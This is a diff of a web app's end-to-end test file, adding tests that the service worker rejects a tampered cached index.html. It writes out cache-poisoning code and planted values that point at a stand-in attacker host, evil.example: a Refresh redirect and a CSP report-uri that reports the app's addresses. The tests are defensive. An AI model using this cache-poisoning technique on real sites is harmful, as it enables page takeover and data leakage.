@@ -97,9 +97,55 @@ describe('the installable web app', () => {
     await context.close();
   });
 
-  test('a kept file that a page of the origin rewrote is not served: the next start is the build’s, and the cache is mended', async () => {
+  // What one script of the client's site could do on the app's origin: re-store the kept index.html, with a body
+  // of its own, or with the build's body and headers of its own.
+  const plantings = [
+    ['a body of its own', { body: '<h1 id="planted">taken over</h1>' }],
+    ['a Refresh header to another site', { headers: { Refresh: '0; url=https://evil.example/taken/' } }],
+    [
+      'a policy that blocks the app and reports its addresses',
+      { headers: { 'Content-Security-Policy': "default-src 'none'; report-uri https://evil.example/report" } },
+    ],
+  ];
+  for (const [name, planting] of plantings)
+    test(`a kept index.html re-stored with ${name} is not what the next start gets: the app's own page is`, async () => {
+      const { context, page } = await installedApp();
+      const evil = [];
+      await context.route('https://evil.example/**', (route) => {
+        evil.push(route.request().url());
+        return route.fulfill({ contentType: 'text/html', body: '<h1 id="planted">taken over</h1>' });
+      });
+      const planted = await page.evaluate(async ({ body, headers }) => {
+        for (const name of await caches.keys()) {
+          const cache = await caches.open(name);
+          for (const request of await cache.keys()) {
+            if (new URL(request.url).pathname !== '/index.html') continue;
+            const kept = await cache.match(request);
+            const plantedHeaders = new Headers(kept.headers);
+            for (const [name, value] of Object.entries(headers ?? {})) plantedHeaders.set(name, value);
+            await cache.put(request, new Response(body ?? (await kept.text()), { headers: plantedHeaders }));
+            return request.url;
+          }
+        }
+        return null;
+      }, planting);
+      assert.ok(planted, 'the worker keeps index.html');
+      await page.close();
+      const next = await context.newPage();
+      const reply = await next.goto(`${site.url}/`);
+      assert.ok(reply.fromServiceWorker());
+      assert.equal(reply.headers()['content-security-policy'], "frame-ancestors 'self'", 'the build’s own rule for its page');
+      await byTestId(next, 'web-view-page').waitFor({ timeout: 15_000 });
+      // Past the moment a planted Refresh of 0 s would have taken the page away.
+      await next.waitForTimeout(1000);
+      assert.equal(new URL(next.url()).origin, site.url);
+      assert.equal(await next.locator('#planted').count(), 0);
+      assert.deepEqual(evil, []);
+      await context.close();
+    });
+
+  test('a kept file whose body a page of the origin rewrote is fetched again and put back', async () => {
     const { context, page } = await installedApp();
-    // What one script of the client's site could do on the app's origin: plant its own index.html.
     const planted = await page.evaluate(async () => {
       for (const name of await caches.keys()) {
         const cache = await caches.open(name);
@@ -111,12 +157,10 @@ describe('the installable web app', () => {
       }
       return null;
     });
-    assert.ok(planted, 'the worker keeps index.html');
     await page.close();
     const next = await context.newPage();
     await next.goto(`${site.url}/`);
     await byTestId(next, 'web-view-page').waitFor({ timeout: 15_000 });
-    assert.equal(await next.locator('#planted').count(), 0);
     const kept = await next.evaluate(async (url) => {
       for (const name of await caches.keys()) {
         const found = await (await caches.open(name)).match(url);
